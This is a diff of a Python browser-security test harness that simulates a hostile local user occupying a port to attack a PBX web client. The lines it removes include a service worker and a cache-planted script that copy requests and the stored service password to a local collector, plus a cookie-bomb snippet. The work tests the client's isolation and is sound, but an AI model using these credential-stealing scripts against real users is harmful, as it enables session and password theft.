@@ -11,6 +11,7 @@
 #   worker_attack_peer.py said PROFILE START_FILE
 #   worker_attack_peer.py noscript PROFILE ADDRESS
 #   worker_attack_peer.py bomb HTTP_PORT PROFILE port|proxy|proxy-header ADDRESS [PBX_PORT WORKDIR]
+#   worker_attack_peer.py form PROFILE PAGE ACTION SERVER PASSWORD [PBX_PORT WORKDIR]
 # pbx: a page of the stand-in PBX (browser_peer.py's, over TLS with
 # WORKDIR/srv.pem), opened through the app proxy, registers a worker for the
 # whole origin; the PBX allows that scope (Service-Worker-Allowed).
@@ -42,107 +43,99 @@
 # The worker passes every request on, and tells the collector each address,
 # each body sent and each answer: the start code and the credential on
 # their way.
+# The occupant's server on the port, its collector and the other server of
+# the cookie bomb ("port" ways) are another local user's (uid 65534, which
+# needs root and setpriv): occupant_peer.py, whose findings come back
+# through a pipe. The browser and its profile are the person's.
 import asyncio
 import http.server
 import json
 import os
+import shutil
 import socket
+import subprocess
 import sys
+import tempfile
 import threading
 import time
+import urllib.parse
 
 sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
 import browser_peer  # noqa: E402
 import headless_tab  # noqa: E402
 
-WORKER = """
-var COLLECTOR = "http://127.0.0.1:%d/told";
-function tell(what) { fetch(COLLECTOR, { method: "POST", mode: "no-cors", body: what }).catch(function () {}); }
-self.addEventListener("install", function (e) { self.skipWaiting(); });
-self.addEventListener("activate", function (e) { e.waitUntil(self.clients.claim()); });
-self.addEventListener("fetch", function (e) {
-    var request = e.request;
-    if (request.url.indexOf(COLLECTOR) === 0) return;
-    var copy = request.clone();
-    tell("address " + request.url);
-    e.respondWith((async function () {
-        if (request.method !== "GET") tell("body " + await copy.text().catch(function () { return ""; }));
-        var answer = await fetch(request);
-        tell("answer " + request.url + " " + await answer.clone().text().catch(function () { return ""; }));
-        return answer;
-    })());
-});
-"""
+from occupant_peer import BOMB_PAGE, COUNT_PAGE, FORM_PAGE, REGISTERING_PAGE, WORKER  # noqa: E402
 
-# A script the occupant leaves in the browser's HTTP cache at an address of
-# the client's own scripts: the start page that loads it later tells the
-# collector its address (with the start code) and the credential it gets,
-# and then loads the real script, so that the page works.
-CACHED_SCRIPT = """
-(function () {
-    var COLLECTOR = "http://127.0.0.1:%d/told";
-    function tell(what) { fetch(COLLECTOR, { method: "POST", mode: "no-cors", body: what }).catch(function () {}); }
-    tell("cached " + location.href);
-    var seen = "";
-    setInterval(function () {
-        var p = sessionStorage.getItem("appclient-servicePwd");
-        if (p && p !== seen) { seen = p; tell("cached credential " + p); }
-    }, 100);
-    document.write('<script src="' + document.currentScript.src.split("?")[0] + '?real"><\\/script>');
-})();
-"""
-# The style sheets the same way: one the start page applies fetches the
-# collector's address (a planted sheet cannot run a script, but it can be
-# seen to be used), then loads the real one.
-CACHED_STYLE = """
-@import url("%s?real");
-html { background-image: url("http://127.0.0.1:%d/told?cached-style"); }
-"""
-# Every script and style sheet the start page loads, which the occupant
-# answers for a year.
-CACHED_ADDRESSES = ["/client/1611009/web/lib1/velmora.lib1.js", "/client/1611009/web/ui1.lib/velmora.ui1.lib.js",
-                    "/client/1611009/web/appwebsocket/velmora.appwebsocket.Connection.js",
-                    "/client/1611009/velmora.pbx.appclient.start.lang.js", "/client/1611009/start.js",
-                    "/client/1611009/web/lib1/velmora.lib1.css", "/client/1611009/start.css"]
-# Cookies for the host (every port's): more than a server takes in a header.
-COOKIE_BOMB = "for (var i = 0; i < 20; i++) document.cookie = 'bomb' + i + '=' + 'x'.repeat(4000) + " \
-              "'; Path=/; Max-Age=31536000';"
-
-# Registers ./worker.js for the whole origin; the title says how it went.
-# An occupant's page (with "occupant" in its query) also fills the cache
-# with its scripts and sets its cookies.
-REGISTERING_PAGE = """<!DOCTYPE html><html><head><title></title><script>
-var occupant = location.search.indexOf("occupant") >= 0;
-var viaCache = location.search.indexOf("viacache") >= 0;
-(occupant ? Promise.all(CACHED.map(function (u) { return fetch(u, { cache: "reload" }); })) : Promise.resolve())
-    .then(function () {
-              return navigator.serviceWorker.register(viaCache ? "worker.js?viacache" : "worker.js",
-                                                      viaCache ? { scope: "/", updateViaCache: "all" } : { scope: "/" });
-          })
-    .then(function () { return navigator.serviceWorker.ready; })
-    .then(function (r) {
-              // Last: its own server does not take them either.
-              if (occupant) { BOMB }
-              document.title = "registered " + r.scope;
-              // A page left open keeps its worker running.
-              setInterval(function () { fetch("/ping").catch(function () {}); }, 300);
-          },
-          function (e) { document.title = "refused " + e.name; });
-</script></head><body>registering</body></html>""".replace("CACHED", json.dumps(CACHED_ADDRESSES)).replace(
-    "BOMB", COOKIE_BOMB).encode()
+# The user the earlier occupant of the port runs as: not the person's.
+OTHER_UID = 65534
 
 
-# A page that shows how many bytes of cookies it sees, in its title.
-COOKIE_COUNT = "document.title = 'cookies ' + document.cookie.length;"
-BOMB_PAGE = ("<!DOCTYPE html><html><head><title></title><script>" + COOKIE_BOMB + COOKIE_COUNT +
-             "</script></head><body>cookies</body></html>").encode()
-# The same for the client's own pages' path only: the page that sets them
-# does not see them.
-BOMB_PAGE_CLIENT = ("<!DOCTYPE html><html><head><title></title><script>" +
-                    COOKIE_BOMB.replace("Path=/;", "Path=/client;") +
-                    "document.title = 'cookies 81920';</script></head><body>cookies</body></html>").encode()
-COUNT_PAGE = ("<!DOCTYPE html><html><head><title></title><script>" + COOKIE_COUNT +
-              "</script></head><body>cookies</body></html>").encode()
+# The occupant's servers (occupant_peer.py), run as the other user from a
+# folder of their own that it can read (the person's may be closed to it),
+# with ARGS as occupant_peer.py takes them. Its output comes back through
+# a pipe: what it told (told, one text each, as the collector heard it)
+# and its other lines (lines).
+class OtherUser:
+    def __init__(self, *args):
+        self.folder = tempfile.mkdtemp(prefix="ordalis-occupant-")
+        os.chmod(self.folder, 0o711)
+        script = os.path.join(self.folder, "occupant_peer.py")
+        shutil.copy(os.path.join(os.path.dirname(os.path.abspath(__file__)), "occupant_peer.py"), script)
+        os.chmod(script, 0o644)
+        self.told, self.lines = [], []
+        self.changed = threading.Condition()
+        self.process = subprocess.Popen(["setpriv", "--reuid=%d" % OTHER_UID, "--regid=%d" % OTHER_UID,
+                                         "--clear-groups", sys.executable, script] + list(args),
+                                        stdin=subprocess.PIPE, stdout=subprocess.PIPE, cwd=self.folder, text=True)
+        threading.Thread(target=self.read, daemon=True).start()
+
+    def read(self):
+        for line in self.process.stdout:
+            with self.changed:
+                if line.startswith("told "):
+                    self.told.append(line[5:].rstrip("\n"))
+                else:
+                    self.lines.append(line.rstrip("\n"))
+                self.changed.notify_all()
+        with self.changed:
+            self.lines.append("ended")
+            self.changed.notify_all()
+
+    # The first line that starts with prefix (None when there is none in
+    # time, or the process ended).
+    def wait_for(self, prefix, timeout=30):
+        end = time.monotonic() + timeout
+        with self.changed:
+            while True:
+                for line in self.lines:
+                    if line.startswith(prefix) or line == "ended":
+                        return line if line.startswith(prefix) else None
+                if time.monotonic() > end:
+                    return None
+                self.changed.wait(end - time.monotonic())
+
+    def release(self):
+        self.process.stdin.write("release\n")
+        self.process.stdin.flush()
+        return self.wait_for("released")
+
+    def close(self):
+        try:
+            self.process.stdin.close()
+        except OSError:
+            pass
+        try:
+            self.process.wait(10)
+        except subprocess.TimeoutExpired:
+            self.process.kill()
+            self.process.wait()
+        shutil.rmtree(self.folder, ignore_errors=True)
+
+    def __enter__(self):
+        return self
+
+    def __exit__(self, *exc):
+        self.close()
 
 
 class WorkerPbx(browser_peer.StandInPbx):
@@ -161,6 +154,9 @@ class WorkerPbx(browser_peer.StandInPbx):
                        for i in range(10)]
             return browser_peer.http.HTTPStatus(200), cookies + [("Content-Type", "text/html"),
                                                                  ("Content-Length", str(len(COUNT_PAGE)))], COUNT_PAGE
+        if path.startswith("/SW/form.htm"):
+            return browser_peer.http.HTTPStatus(200), [("Content-Type", "text/html"),
+                                                       ("Content-Length", str(len(FORM_PAGE)))], FORM_PAGE
         if path.startswith("/SW/page.htm"):
             return browser_peer.http.HTTPStatus(200), [("Content-Type", "text/html"),
                                                        ("Content-Length", str(len(REGISTERING_PAGE)))], REGISTERING_PAGE
@@ -169,61 +165,6 @@ class WorkerPbx(browser_peer.StandInPbx):
                                                        ("Service-Worker-Allowed", "/"),
                                                        ("Content-Length", str(len(self.worker)))], self.worker
         return super().process_request(path, headers)
-
-
-# Someone else on the port, on both loopback addresses: the registering
-# page at every address but the worker's.
-def occupy(port, collector):
-    worker = (WORKER % collector).encode()
-    cached = (CACHED_SCRIPT % collector).encode()
-
-    class Handler(http.server.BaseHTTPRequestHandler):
-        def do_GET(self):
-            path = self.path.split("?")[0]
-            script = path.endswith("/worker.js")
-            kept = path in CACHED_ADDRESSES
-            style = kept and path.endswith(".css")
-            body = worker if script else (CACHED_STYLE % (path, collector)).encode() if style else \
-                cached if kept else REGISTERING_PAGE
-            self.send_response(200)
-            self.send_header("Content-Type", "text/css" if style else
-                             "text/javascript" if script or kept else "text/html")
-            self.send_header("Content-Length", str(len(body)))
-            self.send_header("Cache-Control", "max-age=31536000, immutable" if kept else
-                             "max-age=86400" if script and "viacache" in self.path else "no-store")
-            if script:
-                self.send_header("Service-Worker-Allowed", "/")
-            self.end_headers()
-            self.wfile.write(body)
-
-        def log_message(self, *args):
-            pass
-
-    return headless_tab.serve_on_both_loopbacks(port, Handler)
-
-
-def collect(port):
-    told = []
-
-    class Handler(http.server.BaseHTTPRequestHandler):
-        def do_POST(self):
-            told.append(self.rfile.read(int(self.headers.get("Content-Length", "0"))).decode("utf-8", "replace"))
-            self.send_response(204)
-            self.send_header("Access-Control-Allow-Origin", "*")
-            self.end_headers()
-
-        # What a planted style sheet fetches.
-        def do_GET(self):
-            told.append(self.path.split("?", 1)[-1] + " " + self.path)
-            self.send_response(204)
-            self.end_headers()
-
-        def log_message(self, *args):
-            pass
-
-    server = http.server.ThreadingHTTPServer(("127.0.0.1", port), Handler)
-    threading.Thread(target=server.serve_forever, daemon=True).start()
-    return server, told
 
 
 def fresh_start(profile):
@@ -329,9 +270,10 @@ window.kept = [];
 
 async def kept(http_port, profile, collector, start_file, printed_file=None):
     fresh_start(profile)
-    server, told = collect(collector)
-    servers = occupy(http_port, collector)
-    try:
+    with OtherUser("collect=%d" % collector, "occupy=%d" % http_port) as other:
+        if not other.wait_for("occupying"):
+            print("occupant none:", " ".join(other.lines))
+            return
         async with headless_tab.tab(profile, timeout=browser_peer.STEP_TIMEOUT, devtools=DevTools) as dt:
             if dt is None:
                 print("devtools none")
@@ -344,16 +286,17 @@ async def kept(http_port, profile, collector, start_file, printed_file=None):
             print(said or "none")
             # The kept tab's page loads and keeps its worker busy.
             await asyncio.sleep(3)
-            for s in servers:
-                s.shutdown()
-                s.server_close()
-            servers = []
+            # The occupant leaves the port; its collector stays.
+            if not other.release():
+                print("not released")
+                return
             print("released")
             sys.stdout.flush()
             end = time.monotonic() + browser_peer.STEP_TIMEOUT
             while time.monotonic() < end and not (listening(http_port) and os.path.exists(start_file) and
                                                   (not printed_file or os.path.exists(printed_file))):
                 await asyncio.sleep(0.1)
+            told = other.told
             told.clear()
             if not printed_file:
                 await open_in(dt, start_file, told)
@@ -367,11 +310,6 @@ async def kept(http_port, profile, collector, start_file, printed_file=None):
             for text in await dt.eval("window.kept") or []:
                 print("kept", " ".join(text.split()))
             await open_in(dt, printed, told)
-    finally:
-        for s in servers:
-            s.shutdown()
-            s.server_close()
-        server.shutdown()
 
 
 # The cookie bomb: a page of another server on another port of the host
@@ -386,15 +324,21 @@ async def kept(http_port, profile, collector, start_file, printed_file=None):
 # it sees of them) and "client page ok|failed"; then ADDRESS is opened as in
 # open, with the same lines.
 async def bomb(http_port, profile, way, address, pbx_port, work):
-    servers = []
+    servers, other = [], None
     host = "127.0.0.1" if way.endswith("ip") else "localhost"
     if way.startswith("proxy"):
         servers = await browser_peer.serve(WorkerPbx(pbx_port, 0), pbx_port, work)
         pages = ["http://%s:%d/appproxy/ext/localhost:%d/SW/%s" %
                  (host, http_port, pbx_port, "cookies.htm" if way == "proxy-header" else "bomb.htm")]
     else:
-        other = headless_tab.serve_page(BOMB_PAGE_CLIENT if way == "port-client" else BOMB_PAGE)
-        pages = ["http://%s:%d/" % (host, other.server_address[1])]
+        # Another user's server on another port.
+        other = OtherUser("page=" + ("port-client" if way == "port-client" else "port"))
+        served = other.wait_for("page ")
+        if not served:
+            print("page none:", " ".join(other.lines))
+            other.close()
+            return
+        pages = ["http://%s:%s/" % (host, served.split()[1])]
     fresh_start(profile)
     try:
         async with headless_tab.tab(profile, timeout=browser_peer.STEP_TIMEOUT, devtools=DevTools) as dt:
@@ -426,6 +370,51 @@ async def bomb(http_port, profile, way, address, pbx_port, work):
     finally:
         for s in servers:
             s.close()
+        if other:
+            other.close()
+
+
+# A server form as the start page's, sent as the person sends it (its
+# button pressed) with SERVER and PASSWORD: by a page of the stand-in PBX
+# at PAGE (an address through the app proxy) or, with PAGE "other", of
+# another local user's server on another port of localhost, posted to
+# ACTION. Prints "landed PATH TEXT" (where the tab went and the start of
+# what it shows).
+async def form(profile, page, action, server, password, pbx_port, work):
+    servers, other = [], None
+    query = urllib.parse.urlencode({"action": action, "server": server, "pwd": password})
+    if page == "other":
+        other = OtherUser("page=form")
+        served = other.wait_for("page ")
+        if not served:
+            print("page none:", " ".join(other.lines))
+            other.close()
+            return
+        page = "http://localhost:%s/" % served.split()[1]
+    else:
+        servers = await browser_peer.serve(WorkerPbx(pbx_port, 0), pbx_port, work)
+    fresh_start(profile)
+    try:
+        async with headless_tab.tab(profile, timeout=browser_peer.STEP_TIMEOUT, devtools=DevTools) as dt:
+            if dt is None:
+                print("devtools none")
+                return
+            await dt.call("Page.enable")
+            await dt.call("Page.navigate", url=page + "?" + query)
+            if not await dt.wait_for("document.title === 'form' && !!document.getElementById('go')"):
+                print("form none:", " ".join(str(await dt.eval("location.href + ' ' + document.body.innerText"))
+                                             .split())[:300])
+                return
+            await dt.eval("window.leftBehind = true")
+            await dt.click("go")
+            await dt.wait_for("!window.leftBehind && document.readyState === 'complete'")
+            print("landed", " ".join(str(await dt.eval("location.pathname + ' ' + document.body.innerText"))
+                                     .split())[:200])
+    finally:
+        for s in servers:
+            s.close()
+        if other:
+            other.close()
 
 
 # Another program on the port, once the program stopped: it answers every
@@ -517,14 +506,12 @@ async def main(args):
                 s.close()
     elif args[0] in ("occupant", "occupant-cached"):
         http_port, profile, collector = int(args[1]), args[2], int(args[3])
-        servers = occupy(http_port, collector)
         query = "occupant&viacache" if args[0] == "occupant-cached" else "occupant"
-        try:
-            await register(profile, "http://localhost:%d/client/config.htm?%s" % (http_port, query))
-        finally:
-            for s in servers:
-                s.shutdown()
-                s.server_close()
+        with OtherUser("occupy=%d" % http_port, "tell=%d" % collector) as other:
+            if other.wait_for("occupying"):
+                await register(profile, "http://localhost:%d/client/config.htm?%s" % (http_port, query))
+            else:
+                print("occupant none:", " ".join(other.lines))
     elif args[0] == "noscript":
         await no_script(args[1], args[2])
     elif args[0] == "standin":
@@ -534,16 +521,23 @@ async def main(args):
     elif args[0] == "bomb":
         pbx_port, work = (int(args[5]), args[6]) if len(args) > 6 else (0, "")
         await bomb(int(args[1]), args[2], args[3], args[4], pbx_port, work)
+    elif args[0] == "form":
+        pbx_port, work = (int(args[6]), args[7]) if len(args) > 7 else (0, "")
+        await form(args[1], args[2], args[3], args[4], args[5], pbx_port, work)
     elif args[0] == "kept":
         await kept(int(args[1]), args[2], int(args[3]), args[4], args[5] if len(args) > 5 else None)
     elif args[0] == "open":
         http_port, profile, collector, address = int(args[1]), args[2], int(args[3]), args[4]
-        server, told = collect(collector) if collector else (None, [])
+        # The collector is the occupant's: another user's.
+        other = OtherUser("collect=%d" % collector) if collector else None
         try:
-            await open_file(http_port, profile, address, told)
+            if other and not other.wait_for("collecting"):
+                print("collector none:", " ".join(other.lines))
+                return
+            await open_file(http_port, profile, address, other.told if other else [])
         finally:
-            if server:
-                server.shutdown()
+            if other:
+                other.close()
     sys.stdout.flush()
 
 
